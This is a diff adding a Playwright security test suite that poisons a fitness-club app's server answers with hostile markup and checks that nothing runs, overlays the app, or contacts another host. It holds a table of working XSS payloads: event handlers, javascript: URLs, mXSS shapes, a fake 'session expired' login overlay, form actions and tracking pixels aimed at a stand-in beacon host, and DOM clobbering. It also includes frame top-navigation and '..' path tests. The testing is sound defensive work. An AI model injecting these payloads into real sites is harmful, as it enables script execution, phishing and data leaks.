@@ -1,0 +1,412 @@
+import type { BrowserContext, Page } from '@playwright/test';
+import { expectPage, goTo, openLeftMenu, openVisitorHome, simEvents } from './support/app';
+import { DEMO_SERVER, type DemoControl } from './support/demo';
+import { expect, test } from './support/fixtures';
+import { MEMBERS } from './support/members';
+
+// Hostile server text: every field the app draws gets one payload of the table, and every screen
+// is checked for what the payload tried to do.
+
+/** One row of the table: markup for text fields, addresses for link and picture fields. */
+interface Payload {
+  name: string;
+  text: string;
+  link?: string;
+  image?: string;
+  /** Tries to run code: also tried without the CSP. */
+  scripted?: boolean;
+}
+
+const BEACON = 'https://beacon.invalid';
+
+// `__pwn` records a run; `data-probe` marks the payload's own elements, which the sanitiser keeps.
+// prettier-ignore
+const PAYLOADS: Payload[] = [
+  { name: 'event handlers', scripted: true,
+    text: '<img data-probe src=x onerror="__pwn(1)"><svg data-probe onload="__pwn(2)"></svg><b data-probe onmouseover="__pwn(3)" onfocus="__pwn(4)" tabindex=0 autofocus>x</b><details data-probe open ontoggle="__pwn(5)"></details>' },
+  { name: 'scripting addresses', scripted: true,
+    text: '<a data-probe href="javascript:__pwn(6)">a</a><a data-probe href=" JaVaScRiPt:__pwn(7)">b</a><a data-probe href="data:text/html,<script>__pwn(8)</script>">c</a>',
+    link: 'javascript:__pwn(9)', image: 'javascript:__pwn(10)' },
+  { name: 'scripts, frames and objects', scripted: true,
+    text: '<script>__pwn(11)</script><iframe data-probe src="javascript:parent.__pwn(12)"></iframe><iframe data-probe srcdoc="<script>parent.__pwn(13)</script>"></iframe><object data-probe data="' + BEACON + '/o"></object><embed data-probe src="' + BEACON + '/e">' },
+  { name: 'forms',
+    text: '<form data-probe action="' + BEACON + '/f"><input data-probe name="password" value="x"><button data-probe formaction="javascript:__pwn(14)">Invia</button></form>' },
+  { name: 'base, meta and link',
+    text: '<base data-probe href="' + BEACON + '/"><meta data-probe http-equiv="refresh" content="0;url=' + BEACON + '/"><link data-probe rel="stylesheet" href="' + BEACON + '/s.css">' },
+  { name: 'style overlay',
+    text: '<span data-probe style="position:fixed;inset:0;z-index:2147483647;background:#fff;display:block">Sessione scaduta <a href="' + BEACON + '/login">Accedi di nuovo</a></span>' },
+  { name: 'CSS url()',
+    text: '<div data-probe style="background-image:url(' + BEACON + '/bg.png)">x</div><style>body{background:url(' + BEACON + '/st.png)}</style>' },
+  { name: 'id and name clobbering',
+    text: '<b data-probe id="page-content" name="page-transitions">x</b><img data-probe id="sidebar-left" name="getElementById" src="data:,"><a data-probe id="news-count-span" name="chat-count-span">1</a>' },
+  { name: 'attribute breakouts', scripted: true,
+    text: '"><img data-probe src=x onerror=__pwn(15)>\'><svg data-probe onload=__pwn(16)>',
+    link: '"><img src=x onerror=__pwn(17)>', image: 'x" onerror="__pwn(18)' },
+  { name: 'mXSS shapes', scripted: true,
+    text: '<svg></p><style><a id="</style><img src=1 onerror=__pwn(19)>"><math><mtext><table><mglyph><style><img src=x onerror=__pwn(20)></style></mglyph></table></mtext></math><noscript><p title="</noscript><img src=x onerror=__pwn(21)>"></noscript><form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=__pwn(22) src>">' },
+  { name: 'tracking pixels',
+    text: '<img data-probe src="' + BEACON + '/pixel.gif"><picture data-probe><source srcset="' + BEACON + '/s.png"><img src="' + BEACON + '/p.png"></picture>',
+    image: BEACON + '/image.gif' },
+];
+
+const PUBLIC = '/Mobile/UnregisteredAppUsers/';
+const GET = '/Mobile/GetData/';
+const LOGIN = '/Mobile/MobileAccount/Login';
+
+/** The member answers that carry text the app draws; the public ones are named below. */
+const MEMBER_PATHS = [
+  'getAccountData',
+  'getAccessesData',
+  'getAuthorizationData',
+  'getExpirationData',
+  'getChatData',
+  'getCommunicationData',
+  'getMeasurementData',
+  'getPaymentData',
+  'getReservationData',
+  'getPendingSurveys',
+  'getWorkoutData',
+].map((name) => GET + name);
+
+/** Fields the app reads as ids, keys, dates or switches: they stay as sent, so the screens still draw. */
+const STRUCTURAL =
+  /(guid|id|key|iso|^start|^end|^date|^converted\w*date|lastreaddate|lastactivity|^mediatype|^success|^message)$/i;
+
+/** The answer with the payload in every drawn text (after the original), link and picture field. */
+function poisoned(value: unknown, payload: Payload, key = ''): unknown {
+  if (typeof value === 'string') {
+    const trimmed = value.trim();
+    // Lists the server sends as JSON texts hold their own fields.
+    if (trimmed.startsWith('{') || trimmed.startsWith('[')) {
+      try {
+        return JSON.stringify(poisoned(JSON.parse(trimmed) as unknown, payload, key));
+      } catch {
+        // A text that only looks like JSON.
+      }
+    }
+    if (STRUCTURAL.test(key)) return value;
+    if (/link$/i.test(key)) return payload.link ?? value;
+    if (/image$/i.test(key)) return payload.image ?? value;
+    return value + payload.text;
+  }
+  if (Array.isArray(value)) return value.map((item) => poisoned(item, payload, key));
+  if (value && typeof value === 'object') {
+    return Object.fromEntries(
+      Object.entries(value).map(([name, item]) => [name, poisoned(item, payload, name)]),
+    );
+  }
+  return value;
+}
+
+/** The demo server's own answer to one API path, asked as the group member of this test's tenant. */
+async function originalAnswer(
+  demo: DemoControl,
+  path: string,
+  fields: Record<string, unknown> = {},
+): Promise<unknown> {
+  const { username, password } = MEMBERS.group;
+  const response = await fetch(DEMO_SERVER + path, {
+    method: 'POST',
+    headers: {
+      'content-type': 'application/json',
+      cookie: `demo_tenant=${demo.tenant}`,
+      username,
+      password,
+    },
+    body: JSON.stringify({ username, password, installationguid: '', ...fields }),
+  });
+  if (!response.ok) throw new Error(`${path}: HTTP ${response.status}`);
+  return (await response.json()) as unknown;
+}
+
+/** Replaces every drawn answer of the tenant with its poisoned form. */
+async function poisonServer(demo: DemoControl, payload: Payload): Promise<void> {
+  const appData = (await originalAnswer(demo, PUBLIC + 'getAppData')) as {
+    appinstallations?: string[];
+  };
+  const firstClub = JSON.parse(appData.appinstallations?.[0] ?? '{}') as { instGuid?: string };
+  const answers = new Map<string, unknown>([
+    [PUBLIC + 'getAppData', appData],
+    // Activities are answered per club: every club gets the first one's.
+    [
+      PUBLIC + 'getInstallationAppActivities',
+      await originalAnswer(demo, PUBLIC + 'getInstallationAppActivities', {
+        instGuid: firstClub.instGuid,
+      }),
+    ],
+  ]);
+  for (const path of [PUBLIC + 'getNews', ...MEMBER_PATHS, LOGIN]) {
+    answers.set(path, await originalAnswer(demo, path));
+  }
+  for (const [path, answer] of answers) await demo.answer(path, poisoned(answer, payload));
+  await demo.clearRequests();
+}
+
+/** Records runs of payload code, browser dialogs and requests to other hosts (aborted). */
+async function watch(
+  context: BrowserContext,
+  page: Page,
+): Promise<{ leaks: string[]; dialogs: string[] }> {
+  await context.addInitScript(() => {
+    const w = window as unknown as Record<string, unknown>;
+    const runs: unknown[] = [];
+    w.__runs = runs;
+    w.__pwn = (n: unknown) => runs.push(n);
+    for (const name of ['alert', 'confirm', 'prompt', 'print']) w[name] = () => runs.push(name);
+  });
+  const dialogs: string[] = [];
+  page.on('dialog', (dialog) => {
+    dialogs.push(dialog.message());
+    void dialog.dismiss();
+  });
+  const allowed = new Set([
+    new URL(DEMO_SERVER).host,
+    new URL(test.info().project.use.baseURL!).host,
+  ]);
+  const leaks: string[] = [];
+  await context.route(
+    (url) => url.protocol !== 'data:' && !allowed.has(url.host),
+    (route) => {
+      leaks.push(route.request().url());
+      return route.abort();
+    },
+  );
+  return { leaks, dialogs };
+}
+
+/** Everything on the page now that a payload may have done. */
+function inspect(page: Page) {
+  return page.evaluate(() => {
+    const w = window as unknown as { __runs: unknown[] };
+    // What the member sees and taps: a payload element may only show inside the block that holds
+    // the server text.
+    const escapes: string[] = [];
+    for (let x = 4; x < innerWidth; x += 24) {
+      for (let y = 4; y < innerHeight; y += 24) {
+        let root = document.elementFromPoint(x, y)?.closest('[data-probe]');
+        if (!root) continue;
+        for (let up = root.parentElement?.closest('[data-probe]'); up;)
+          [root, up] = [up, up.parentElement?.closest('[data-probe]')];
+        let holder = root.parentElement!;
+        while (getComputedStyle(holder).display.startsWith('inline') && holder.parentElement)
+          holder = holder.parentElement;
+        const box = holder.getBoundingClientRect();
+        if (x < box.left || x > box.right || y < box.top || y > box.bottom)
+          escapes.push(`${root.outerHTML.slice(0, 80)} at ${x},${y}`);
+      }
+    }
+    // What the sanitiser must have removed, wherever it landed.
+    const scripting = /^\s*(javascript|vbscript):/i;
+    const survivors = [...document.querySelectorAll('*')]
+      .filter(
+        (element) =>
+          element
+            .getAttributeNames()
+            .some(
+              (name) =>
+                /^on/i.test(name) ||
+                (/^(href|src|action|formaction|xlink:href)$/i.test(name) &&
+                  scripting.test(element.getAttribute(name) ?? '')) ||
+                (element.hasAttribute('data-probe') && /^(id|name|style)$/i.test(name)),
+            ) ||
+          element.matches(
+            '[data-probe]:is(iframe, frame, object, embed, form, base, meta, link, style, script)',
+          ),
+      )
+      .map((element) => element.outerHTML.slice(0, 120));
+    return { runs: w.__runs, escapes: escapes.slice(0, 5), survivors: survivors.slice(0, 5) };
+  });
+}
+
+/** Visits a page as a tapped link does and checks it once its requests are done. */
+async function visitAndCheck(page: Page, demo: DemoControl, target: string): Promise<void> {
+  await goTo(page, target);
+  await demo.settle(300);
+  await expectClean(page, target);
+}
+
+async function expectClean(page: Page, where: string): Promise<void> {
+  const seen = await inspect(page);
+  expect(seen, where).toEqual({ runs: [], escapes: [], survivors: [] });
+  const alerts = (await simEvents(page)).filter((event) => event.kind === 'alert');
+  expect(alerts, `${where}: alerts`).toEqual([]);
+}
+
+const VISITOR_SCREENS = [
+  'app_news',
+  'app_news_details?newsId=118',
+  'app_activities',
+  'app_activities_details?activityid=11',
+  'app_register',
+  'app_forgotpassword',
+  'app_credits',
+];
+
+const MEMBER_SCREENS = [
+  'app_home',
+  'app_news',
+  'app_news_details?newsId=118',
+  'app_activities',
+  'app_activities_details?activityid=11',
+  'app_authorizations',
+  'app_reservations',
+  'app_communications',
+  'app_communications_detail_push?communicationId=2045',
+  'app_communications_detail_email?communicationId=2041',
+  'app_communications_detail_sms?communicationId=2033',
+  'app_chat',
+  'app_survey',
+  'app_measurements',
+  'app_measurements_chart?measurementTypeId=1',
+  'app_accesses',
+  'app_payments',
+  'app_account',
+  'app_workouts',
+];
+
+/** Logs in on the login screen as the group member; the survey invitation, if it opens: "Non adesso". */
+async function signIn(page: Page, demo: DemoControl): Promise<void> {
+  await goTo(page, 'app_login');
+  await page.locator('#username').fill(MEMBERS.group.username);
+  await page.locator('#password').fill(MEMBERS.group.password);
+  await page.locator('#login-button').click();
+  await expectPage(page, 'app_home');
+  await demo.settle();
+  await page.evaluate(() => window.deviceSimulator?.answerConfirm(2));
+}
+
+/** The visitor's screens, the login, the member's menu and screens, each checked. */
+async function walkEveryScreen(page: Page, demo: DemoControl): Promise<void> {
+  await openVisitorHome(page);
+  await demo.settle(300);
+  await expectClean(page, 'app_home_unregistered');
+  for (const screen of VISITOR_SCREENS) await visitAndCheck(page, demo, screen);
+
+  await signIn(page, demo);
+  await openLeftMenu(page);
+  await page.locator('#sidebar-left .installation-selector-head').click();
+  await expect(page.locator('#installation-dropdown-list > a')).toHaveCount(3);
+  await expectClean(page, 'left menu with the club list');
+  await page.keyboard.press('Escape');
+  for (const screen of MEMBER_SCREENS) await visitAndCheck(page, demo, screen);
+}
+
+test.describe('hostile server text', () => {
+  test.describe.configure({ timeout: 180_000 });
+
+  for (const payload of PAYLOADS) {
+    test(`${payload.name}: nothing runs, covers the app or calls another host`, async ({
+      context,
+      page,
+      demo,
+    }) => {
+      const { leaks, dialogs } = await watch(context, page);
+      let loads = 0;
+      page.on('load', () => (loads += 1));
+      await poisonServer(demo, payload);
+      await walkEveryScreen(page, demo);
+      expect(leaks, 'requests to other hosts').toEqual([]);
+      expect(dialogs, 'browser dialogs').toEqual([]);
+      // The app never left its page (a meta refresh, a form or a top navigation would reload it).
+      expect(loads).toBe(1);
+    });
+  }
+});
+
+// The CSP would block a handler that got through; without it, the sanitiser alone must hold.
+test.describe('hostile server text without the CSP', () => {
+  test.describe.configure({ timeout: 180_000 });
+  test.use({ bypassCSP: true });
+
+  for (const payload of PAYLOADS.filter((row) => row.scripted)) {
+    test(`${payload.name}: the sanitiser alone keeps every script from running`, async ({
+      context,
+      page,
+      demo,
+    }) => {
+      const { dialogs } = await watch(context, page);
+      await poisonServer(demo, payload);
+      await walkEveryScreen(page, demo);
+      expect(dialogs, 'browser dialogs').toEqual([]);
+    });
+  }
+});
+
+const SANDBOX = ['allow-forms', 'allow-popups', 'allow-same-origin', 'allow-scripts'];
+
+/** The server page in the screen's frame, once it has loaded. */
+async function serverFrameOf(page: Page) {
+  const frame = page.locator('#page-content iframe[src]');
+  await expect(frame).toHaveCount(1);
+  const sandbox = ((await frame.getAttribute('sandbox')) ?? '').split(/\s+/).sort();
+  await expect
+    .poll(() => page.frames().find((candidate) => candidate.url().startsWith(DEMO_SERVER + '/')))
+    .toBeTruthy();
+  return { sandbox, frame: page.frames().find((f) => f.url().startsWith(DEMO_SERVER + '/'))! };
+}
+
+test.describe('server frames', () => {
+  test.describe.configure({ timeout: 90_000 });
+
+  test('every frame is sandboxed and cannot move the app to another address', async ({
+    context,
+    page,
+    demo,
+  }) => {
+    const { leaks } = await watch(context, page);
+    let loads = 0;
+    page.on('load', () => (loads += 1));
+    const tryEveryFrame = async (screens: string[]) => {
+      for (const screen of screens) {
+        await goTo(page, screen);
+        const { sandbox, frame } = await serverFrameOf(page);
+        expect(sandbox, screen).toEqual(SANDBOX);
+        await frame
+          .evaluate((target) => {
+            window.top!.location.href = target;
+          }, BEACON + '/top')
+          .catch(() => undefined);
+        await expectPage(page, screen.split('?')[0]!);
+      }
+    };
+    await openVisitorHome(page);
+    await tryEveryFrame([
+      'app_register?webpublickey=brevane-torino',
+      'app_forgotpassword?webpublickey=brevane-torino',
+      'app_privacy',
+    ]);
+    await signIn(page, demo);
+    await tryEveryFrame([
+      'app_chat_page?recipientId=op-t-01',
+      'app_survey_fill?customerSurveyId=7001',
+      'app_workout?workoutId=4711',
+      'app_reservations_courses',
+    ]);
+    expect(leaks, 'requests to other hosts').toEqual([]);
+    expect(loads).toBe(1);
+  });
+
+  test('a dot id or an unknown club key opens no server page', async ({
+    page,
+    demo,
+    consoleLines,
+  }) => {
+    await openVisitorHome(page);
+    await goTo(page, 'app_register?webpublickey=..');
+    // Not a club of the app: the member chooses from the list instead.
+    await expect(page.locator('#page-content .installation-selector-button')).not.toHaveCount(0);
+    await expect(page.locator('#page-content iframe[src]')).toHaveCount(0);
+
+    await signIn(page, demo);
+    for (const screen of [
+      'app_chat_page?recipientId=..',
+      'app_survey_fill?customerSurveyId=.',
+      'app_workout?workoutId=..',
+    ]) {
+      await goTo(page, screen);
+      await demo.settle(300);
+      await expect(page.locator('#page-content iframe[src]'), screen).toHaveCount(0);
+    }
+    expect(consoleLines.filter((line) => line.includes('frame address refused'))).toHaveLength(3);
+  });
+});
